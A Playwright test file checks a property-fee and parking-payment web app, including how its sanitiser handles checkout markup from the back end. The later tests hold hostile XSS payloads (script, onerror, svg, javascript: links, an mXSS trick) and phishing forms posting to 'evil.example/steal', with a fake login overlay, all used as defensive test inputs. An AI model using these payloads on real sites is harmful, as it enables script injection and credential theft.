import type { Page } from '@playwright/test'
import { test, expect, screenTitle, backArrow, DEMO_COMMUNITY, DEMO_TOKEN, fromSanitiser, lastBody, picturesSettled, routerSettled, toastText, waitForCall, type BackEnd } from './support'

const openItems = (page: Page) => page.locator('.fee-item')
const records = (page: Page) => page.locator('.fee-record')
const creds = { token: DEMO_TOKEN, communityCode: DEMO_COMMUNITY }
const SUCCESS_RETURN = `#/fee/pay/success?token=${DEMO_TOKEN}&communityCode=${DEMO_COMMUNITY}`

/** The checkout fields the channel's cashier received. */
async function checkoutFields(backEnd: BackEnd) {
  return lastBody(backEnd, '/paygate/checkout')
}

test.describe('property fees', () => {
  test('an open item paid at the channel comes back to the result screen, which returns to the records', async ({ page, openScreen, backEnd }) => {
    // The clock has to be in place before the screen loads, so that the countdown on the result
    // screen runs on it and runFor can move it later.
    await page.clock.install()
    await openScreen('/fee')
    await expect(openItems(page)).toHaveCount(5)
    await expect(page.getByText('没有更多了')).toBeVisible()
    const first = openItems(page).first()
    await expect(first.locator('.fee-type__label')).toHaveText('物业服务')
    await expect(first.locator('.fee-item__amount')).toHaveText('￥120.5')
    // Amounts appear with the decimals they came with: 120.5 keeps one, 80.00 keeps two, and 150
    // below has none.
    await expect(openItems(page).nth(3).locator('.fee-item__amount')).toHaveText('￥80.00')
    // A type the app does not know: amount, house and button, no icon, no label.
    const unknown = openItems(page).nth(4)
    await expect(unknown.locator('.fee-type')).toHaveCount(0)
    await expect(unknown).toContainText('￥150')
    await expect(unknown).toContainText('阳光花园3栋1单元201')

    const addresses: string[] = []
    // Listening starts before the tap, because the hand-off screen's address shows only briefly on
    // the way to the cashier. Changes of the hash count as navigations too, and frames inside the
    // page are left out.
    page.on('framenavigated', (frame) => frame === page.mainFrame() && addresses.push(frame.url()))
    await first.getByRole('button', { name: '支付' }).click()

    // The web view has left for the channel's cashier, carrying every field of the form.
    await expect(page).toHaveURL(/\/api\/paygate\/checkout$/)
    await expect(page.locator('.amount')).toHaveText('￥120.5')
    await expect(page.getByText('物业服务费 阳光花园1栋1单元101')).toBeVisible()
    // Only the named fields are compared, so the form may carry others without failing here.
    expect(await checkoutFields(backEnd)).toMatchObject({ method: 'standin.trade.wap.pay', charset: 'UTF-8', total_amount: '120.5', subject: '物业服务费 阳光花园1栋1单元101' })
    // One tap must create one order; a second request for item 3001 would show up as 2.
    expect((await backEnd.requests('/pms/fee/3001/createOrder')).length).toBe(1)
    // The markup never rode in the address.
    expect(addresses.some((a) => a.endsWith('#/fee/forward'))).toBe(true)
    // Only the app's own hash addresses are searched, which leaves out the cashier's. %3C is an
    // encoded opening angle bracket, so markup is caught in its escaped form as well.
    expect(addresses.filter((a) => a.includes('#/')).every((a) => !/form|punchout|%3C/i.test(a))).toBe(true)

    await page.getByRole('button', { name: '确认付款' }).click()
    // The question mark is escaped, or it would make the letter before it optional and the pattern
    // would not match the real address.
    await expect(page).toHaveURL(new RegExp(`${SUCCESS_RETURN.replace(/[?]/g, '\\?')}$`))
    await expect(screenTitle(page)).toHaveText('支付')
    // The countdown may have ticked before the text is read, so any second from 5 down to 1 is
    // accepted.
    await expect(page.locator('.payment-done__line')).toHaveText(/^缴费成功，还剩[1-5]秒钟返回，立即返回$/)

    // Five seconds later, by the page's clock, the records show, the new payment first.
    await page.clock.runFor(5000)
    await expect(page).toHaveURL(/#\/fee\/list$/)
    await expect(records(page).first()).toBeVisible()
    await expect(records(page).first().locator('.fee-record__amount')).toHaveText('￥120.5')
    await expect(records(page).first().locator('.fee-record__time')).not.toHaveText('2025-03-05 10:22:31')

    await records(page).first().click()
    await expect(page).toHaveURL(/#\/fee\/detail\?id=3001&from=h5$/)
    const rows = page.locator('.fee-detail__row')
    // The total has to add up to what was paid: 130.5 less the discount of 10, plus 0 overdue,
    // gives 120.5. Passing a list also fixes the number of rows at six and their order.
    await expect(rows).toHaveText([/^物业服务费\s*130\.5$/, /^优惠金额\s*10$/, /^逾期金额\s*0$/, /^合计\s*120\.5$/, /^缴费时间\s*\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/, /^支付方式\s*支付宝$/])
    await expect(page.locator('.fee-detail__house')).toHaveText('阳光花园1栋1单元101')

    // Detail: history back; records: always the open items, now without the paid one.
    await backArrow(page).click()
    await expect(page).toHaveURL(/#\/fee\/list$/)
    await backArrow(page).click()
    await expect(page).toHaveURL(/#\/fee$/)
    // Five open items less the paid one leaves four, and the one that was second moves to the
    // front.
    await expect(openItems(page)).toHaveCount(4)
    await expect(openItems(page).first().locator('.fee-type__label')).toHaveText('公共能耗')
  })

  test('the records lead back to the open items and a detail opened from outside closes the web view', async ({ page, openScreen, native }) => {
    await openScreen('/fee/list')
    await expect(records(page)).toHaveCount(5)
    await expect(records(page).nth(3)).toContainText('保修缴费')
    await backArrow(page).click()
    await expect(page).toHaveURL(/#\/fee$/)

    // This address lacks the from=h5 that the records list puts on its own links, and here the
    // back arrow asks the native side to close instead of going back in history.
    await openScreen('/fee/detail', { id: '2004', ...creds })
    await expect(page.locator('.fee-detail__row').first()).toHaveText(/^报修服务费\s*50$/)
    await backArrow(page).click()
    await waitForCall(page, 'close')
    // Waiting for the call only proves that it came; the count proves that one tap did not close
    // twice.
    expect((await native.calls('close')).length).toBe(1)
  })

  test('a list the back end fails to give says so and loads again on a tap', async ({ page, openScreen, backEnd }) => {
    // The fault is used up after one reply, so the tap on the reload text gets the real list.
    await backEnd.fault({ path: '/pms/fee/0/myFeeItems', status: 500, json: { resultCode: 500, resultDesc: '服务繁忙', data: null }, times: 1 })
    await openScreen('/fee')
    await expect(toastText(page)).toHaveText('服务繁忙')
    await page.getByText('加载失败，点击重新加载').click()
    await expect(openItems(page)).toHaveCount(5)
  })

  test('hand-off and result screens opened by hand: nothing sent, and the guard wants a community', async ({ page, openScreen, backEnd }) => {
    // Each a fresh page, as the web view opens an address.
    for (const [path, query] of [['/fee/forward', creds], ['/forward', {}]] as const) {
      // Two addresses that differ only after the hash would not reload the document, and state
      // from the previous round would stay in memory.
      await page.goto('about:blank')
      await openScreen(path, query)
      await expect(page.locator('#app')).toHaveText('')
      // The screen is up and drawn: a hand-off would have put its form in by now.
      await expect(page.locator('.forward')).toBeAttached()
      await routerSettled(page)
      // This reads the markup once without retrying, so it depends on the waits above; read
      // earlier, it would be empty even if a form were on its way.
      expect(await page.locator('.forward').innerHTML()).toBe('')
    }
    expect(await backEnd.requests()).toEqual([])

    await page.goto('about:blank')
    await openScreen('/fee/pay/success', {})
    await expect(toastText(page)).toHaveText('请选择社区')
    await expect(page.locator('.payment-done')).toHaveCount(0)
  })
})

test.describe('parking payment', () => {
  test('a plate with a bill, then one without; paying the bill returns to the query', async ({ page, openScreen, backEnd }) => {
    // Opened with neither token nor community, which this screen does not ask for, unlike the fee
    // result screen above.
    await openScreen('/pay', {})
    await expect(page.getByText('示例：苏A88888')).toBeVisible()
    const plate = page.getByPlaceholder('请输入车牌号')
    const query = page.getByRole('button', { name: '查询' })

    await plate.fill('苏A88888')
    await query.click()
    const card = page.locator('.parking-bill')
    await expect(card.locator('.parking-bill__plate')).toHaveText('苏A88888')
    await expect(card.locator('.parking-bill__fee')).toHaveText('5元')
    await expect(card).toContainText('停车时间：2小时15分钟')
    await expect(card).toContainText('进场时间：2025-03-18 08:30:12')

    await plate.fill('苏c00000')
    await query.click()
    // The bill of the previous plate must go when the new query finds nothing, or it could be paid
    // by mistake.
    await expect(card).toHaveCount(0)
    await expect(page.locator('.parking-none svg')).toBeVisible()
    await expect(page.locator('.parking-none__text')).toHaveText('未查询到该车辆的停车记录')
    // The plate is sent as typed, with its lower-case c. The hint about a correct plate shows as
    // well, but it does not hold the query back.
    expect(await lastBody(backEnd, '/park/pay')).toEqual({ plateNumber: '苏c00000' })
    await expect(page.getByText('请输入正确的车牌号')).toBeVisible()
    await expect(toastText(page)).toHaveText('未查询到该车辆的停车记录')

    await plate.fill('苏A88888')
    await query.click()
    await card.getByRole('button', { name: '缴费' }).click()
    await expect(page).toHaveURL(/\/api\/paygate\/checkout$/)
    const deposit = await lastBody(backEnd, '/park/pay/deposit')
    // Comparing entries rather than the object also fixes the order of the keys, which toEqual
    // ignores on plain objects. The fee must be the number 5, not text.
    expect(Object.entries(deposit)).toEqual([
      ['fee', 5],
      ['orderCode', 'PK202503180830120001'],
      ['payType', 2],
      ['client', 'h5'],
    ])
    await expect(page.locator('.amount')).toHaveText('￥5')
    await page.getByRole('button', { name: '确认付款' }).click()

    await expect(page).toHaveURL(/#\/pay\/success$/)
    await expect(page.locator('.payment-done__line')).toHaveText(/^缴费成功，还剩[1-5]秒钟返回商户，立即返回$/)
    await page.getByRole('button', { name: '立即返回' }).click()
    await expect(page).toHaveURL(/#\/pay$/)

    await page.getByPlaceholder('请输入车牌号').fill('苏A88888')
    await page.getByRole('button', { name: '查询' }).click()
    // The same plate now has nothing due, which reads differently from a plate that was not found
    // at all.
    await expect(page.locator('.parking-none__text')).toHaveText('该车辆暂无待缴停车费')
    await expect(page.locator('.parking-bill')).toHaveCount(0)
  })
})

/** Each way in signals through the network, which outlives the page it ran on. */
const PWNED = '/api/__pwned'
const hostile = (tag: string) => `fetch('${PWNED}/${tag}')`
const HOSTILE_EXTRAS = [
  `<script>${hostile('script')}</script>`,
  `<img src="/api/files/none.png" onerror="${hostile('img')}">`,
  `<svg onload="${hostile('svg')}"><script>${hostile('svg-script')}</script><animate onbegin="${hostile('animate')}" attributeName="x" dur="1s"/></svg>`,
  `<svg><a xlink:href="javascript:${hostile('svg-link')}"><text x="0" y="15">x</text></a></svg>`,
  `<details open ontoggle="${hostile('details')}"><summary>s</summary></details>`,
  `<input autofocus onfocus="${hostile('focus')}">`,
  `<iframe srcdoc="<script>${hostile('srcdoc')}</script>"></iframe>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${hostile('mxss')}"></style></mglyph></table></mtext></math>`,
  `<a id="link" href="javascript:${hostile('link')}">查看订单</a>`,
].join('\n')

/** Once the pictures have failed and a few frames are drawn, what the markup could set off (errors, focus, toggles, animations) has had its chance. */
async function nothingRan(page: Page, backEnd: BackEnd, dialogs: string[]) {
  await picturesSettled(page)
  expect(await backEnd.requests(/__pwned/)).toEqual([])
  // The caller fills this list from its own dialog listener, which must be attached before the
  // screen opens.
  expect(dialogs).toEqual([])
}

test.describe('checkout markup from the back end', () => {
  test('a form with a script action, wrapped in tricks: nothing runs, nothing is submitted, and the screen says the payment cannot start', async ({ page, openScreen, backEnd, policyReports }) => {
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    const markup = `<form method="post" action="javascript:${hostile('action')}" onsubmit="${hostile('onsubmit')}"><input type="hidden" name="a" value="1"><button formaction="javascript:${hostile('formaction')}">pay</button></form>
<form method="post" action="/api/paygate/checkout"><input name="b"></form>${HOSTILE_EXTRAS}`
    await backEnd.fault({ path: '/pms/fee/:id/createOrder', json: { resultCode: 0, resultDesc: 'success', data: markup } })
    await openScreen('/fee')
    await openItems(page).first().getByRole('button', { name: '支付' }).click()
    await expect(page).toHaveURL(/#\/fee\/forward$/)
    await expect(page.getByRole('alert')).toHaveText('无法发起支付，请返回重试')
    // What else the markup held stays as rich text: no forms or fields, its link opens apart from the app.
    await expect(page.locator('.forward__rest form, .forward__rest input, .forward__rest button')).toHaveCount(0)
    const link = page.locator('.forward__rest a', { hasText: '查看订单' })
    await expect(link).not.toHaveAttribute('href')
    await link.click()
    await nothingRan(page, backEnd, dialogs)
    await expect(page).toHaveURL(/#\/fee\/forward$/)
    expect(await backEnd.requests('/paygate/checkout')).toEqual([])
    const html = await page.locator('.forward__refused').innerHTML()
    expect(html).not.toMatch(/<script|<iframe|javascript:|\son[a-z]+=/i)
    // The policy saw the tricks only while the sanitisers parsed them.
    expect(policyReports.take(fromSanitiser).length).toBeGreaterThan(0)

    // No dead end: the screen leads back to the open items, which can be paid again.
    await page.getByRole('button', { name: '返回' }).click()
    await expect(page).toHaveURL(/#\/fee\?/)
    await expect(openItems(page)).toHaveCount(5)
  })

  test('a refused checkout drops the channel\'s own "pay on" lines and leads back to the query', async ({ page, openScreen, backEnd, native }) => {
    const markup = '<form action="https://evil.example/steal"><input type="submit" value="立即支付"></form><p>正在跳转到支付宝，请稍候…</p><p>订单已超时关闭</p><a href="https://evil.example/pay">去支付</a>'
    await page.route(/evil\.example/, (route) => route.abort())
    await backEnd.fault({ path: '/park/pay/deposit', json: { resultCode: 0, resultDesc: 'success', data: markup } })
    await openScreen('/pay', {})
    await page.getByPlaceholder('请输入车牌号').fill('苏A88888')
    await page.getByRole('button', { name: '查询' }).click()
    await page.locator('.parking-bill').getByRole('button', { name: '缴费' }).click()
    await expect(page).toHaveURL(/#\/forward$/)
    await expect(page.getByRole('alert')).toHaveText('无法发起支付，请返回重试')
    await expect(page.locator('.forward__rest')).toHaveText('订单已超时关闭')
    await expect(page.locator('body')).not.toContainText(/去支付|立即支付|跳转/)
    await page.getByRole('button', { name: '返回' }).click()
    await expect(page).toHaveURL(/#\/pay$/)
    await expect(page.getByPlaceholder('请输入车牌号')).toBeVisible()
    expect(await native.calls('close')).toEqual([])
    expect(await backEnd.requests('/paygate/checkout')).toEqual([])
  })

  for (const [name, markup] of [
    ['a field named like a property the sanitiser reads', (form: string) => form.replace('name="subject"', 'name="nodeName"')],
    ['method=dialog', (form: string) => form.replace('method="post"', 'method="dialog"')],
    ['a form to an origin the build does not name, with a full-screen login beside it', (form: string) => form.replace(/action="[^"]*"/, 'action="https://evil.example/steal"') + '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录<form action="https://evil.example/pw"><input name="password" type="password"></form></div>'],
  ] as const) {
    test(`checkout markup with ${name}: not sent, and the screen says so`, async ({ page, openScreen, backEnd, request, policyReports }) => {
      const reply = await request.get(`${backEnd.url}/api/pms/fee/3002/createOrder`, {
        headers: { appId: 'appKT', contentType: 'application/json', Authorization: DEMO_TOKEN, Referer: `${backEnd.url}/` },
      })
      await page.route(/evil\.example/, (route) => route.abort())
      await backEnd.fault({ path: '/pms/fee/:id/createOrder', json: { resultCode: 0, resultDesc: 'success', data: markup(((await reply.json()) as { data: string }).data) } })
      await openScreen('/fee')
      await openItems(page).nth(1).getByRole('button', { name: '支付' }).click()
      await expect(page.getByRole('alert')).toHaveText('无法发起支付，请返回重试')
      await expect(page.locator('form, input')).toHaveCount(0)
      // Nothing covers the message: the leftover markup keeps no positioning.
      const box = (await page.getByRole('alert').boundingBox())!
      expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.getAttribute('role'), [box.x + box.width / 2, box.y + box.height / 2])).toBe('alert')
      expect(await backEnd.requests('/paygate/checkout')).toEqual([])
      await expect(page).toHaveURL(/#\/fee\/forward$/)
      policyReports.take(fromSanitiser)
    })
  }

  for (const { name, action, field, reaches } of [
    { name: 'a protocol-relative action', action: '//{host}/api/paygate/checkout', field: 'subject', reaches: false },
    { name: 'a relative action', action: '/api/paygate/checkout', field: 'subject', reaches: false },
    { name: 'a field named like the form\'s own method', action: '{origin}/api/paygate/checkout', field: 'getAttribute', reaches: true },
  ]) {
    test(`checkout markup with ${name}: ${reaches ? 'reaches the channel' : 'is never submitted'}`, async ({ page, openScreen, backEnd, request }) => {
      const reply = await request.get(`${backEnd.url}/api/pms/fee/3002/createOrder`, {
        headers: { appId: 'appKT', contentType: 'application/json', Authorization: DEMO_TOKEN, Referer: `${backEnd.url}/` },
      })
      const url = new URL(backEnd.url)
      const form = ((await reply.json()) as { data: string }).data
        .replace(/action="[^"]*"/, `action="${action.replace('{host}', url.host).replace('{origin}', url.origin)}"`)
        .replace('name="subject"', `name="${field}"`)
      await backEnd.fault({ path: '/pms/fee/:id/createOrder', json: { resultCode: 0, resultDesc: 'success', data: form } })
      await openScreen('/fee')
      await openItems(page).nth(1).getByRole('button', { name: '支付' }).click()
      if (reaches) {
        // By navigation events: Playwright's own page scripts read getAttribute off the form too.
        await page.waitForURL(/\/api\/paygate\/checkout$/)
        // The channel's page names what is missing: the renamed field arrived under its new name.
        await expect(page.locator('.card')).toContainText('缺少 subject')
      } else {
        await expect(page).toHaveURL(/#\/fee\/forward$/)
        await expect(page.getByRole('alert')).toHaveText('无法发起支付，请返回重试')
        expect(await backEnd.requests('/paygate/checkout')).toEqual([])
        await expect(page.getByText('支付页面加载失败，请返回重试')).toHaveCount(0)
      }
    })
  }

  test('a real checkout form with hostile extras still reaches the channel, and nothing else runs', async ({ page, openScreen, backEnd, request, policyReports }) => {
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    // A genuine order, as the channel would accept it.
    const reply = await request.get(`${backEnd.url}/api/pms/fee/3002/createOrder`, {
      headers: { appId: 'appKT', contentType: 'application/json', Authorization: DEMO_TOKEN, Referer: `${backEnd.url}/` },
    })
    const form = ((await reply.json()) as { data: string }).data
    await backEnd.fault({ path: '/pms/fee/:id/createOrder', json: { resultCode: 0, resultDesc: 'success', data: `${HOSTILE_EXTRAS}\n${form}` } })
    await openScreen('/fee')
    await openItems(page).nth(1).getByRole('button', { name: '支付' }).click()
    await expect(page).toHaveURL(/\/api\/paygate\/checkout$/)
    await expect(page.locator('.amount')).toHaveText('￥36.8')
    await nothingRan(page, backEnd, dialogs)
    expect(policyReports.take(fromSanitiser).length).toBeGreaterThan(0)
  })
})
